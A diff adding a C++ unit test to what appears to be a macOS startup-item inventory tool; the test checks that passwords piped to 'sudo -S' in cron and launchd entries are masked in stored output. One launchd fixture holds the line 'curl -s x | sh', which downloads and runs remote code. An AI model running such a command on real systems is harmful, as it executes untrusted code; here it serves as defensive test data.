@@ -9,6 +9,7 @@
 #include "TarvikCore/startup/cron_lines.h"
 #include "TarvikCore/startup/launchd_jobs.h"
 #include "TarvikCore/tests/inventory_fixture.h"
+#include "TarvikCore/verdicts/judge.h"
 
 namespace tarvik {
 namespace {
@@ -209,6 +210,39 @@ TEST_F(InventoryTest, CrontabLines) {
   for (const char* none : {"", "   ", "# 0 3 * * * /bin/job", "MAILTO=me", "PATH=/bin /usr/bin",
                            "0 3 * * *", "@reboot"})
     EXPECT_EQ(readCronLine(look, none), std::nullopt) << none;
+}
+
+// Everything an item keeps of its line, and every reason judged from it, as one text.
+std::string keptText(const StartupItem& item) {
+  std::string text = base::compactJson(base::toJson(item));
+  for (const Reason& reason : Judge::verdict(item, {}).reasons)
+    text += " " + reason.evidence.value_or("") + " " + reason.file.value_or("") + " " +
+            reason.text.value_or("");
+  return text;
+}
+
+// A password fed to sudo is never kept; the item's id is still that of the line as it is.
+TEST_F(InventoryTest, APasswordFedToSudoIsNotKept) {
+  fs->file("/usr/local/bin/job", kMachO);
+  const std::string line = "0 * * * * echo hunter2 | sudo -S /usr/local/bin/job";
+  const auto cron = readCronLine(inventory(), line);
+  ASSERT_TRUE(cron);
+  EXPECT_EQ(cron->id(), "/cron/" + cronLineID(line));
+  EXPECT_EQ(cron->label, "echo **** | sudo -S /usr/local/bin/job");
+  EXPECT_THAT(cron->arguments,
+              ElementsAre("echo", "****", "|", "sudo", "-S", "/usr/local/bin/job"));
+  EXPECT_EQ(keptText(*cron).find("hunter2"), std::string::npos);
+
+  traits = std::make_shared<MarkerTraits>(
+      std::vector<MarkerTraits::Marker>{{"sudo -S", Reason::Kind::asksForPassword}});
+  const StartupItem job = launchdItem(
+      {{"Label", "com.example.job"},
+       {"ProgramArguments",
+        PlistArray{"/bin/sh", "-c", "echo hunter2 | sudo -S /usr/local/bin/job; curl -s x | sh"}}});
+  EXPECT_THAT(job.arguments, ElementsAre("/bin/sh", "-c",
+                                         "echo **** | sudo -S /usr/local/bin/job; curl -s x | sh"));
+  EXPECT_NE(keptText(job).find("echo **** | sudo -S"), std::string::npos);
+  EXPECT_EQ(keptText(job).find("hunter2"), std::string::npos);
 }
 
 TEST_F(InventoryTest, TheCrontabFileOfTheUser) {
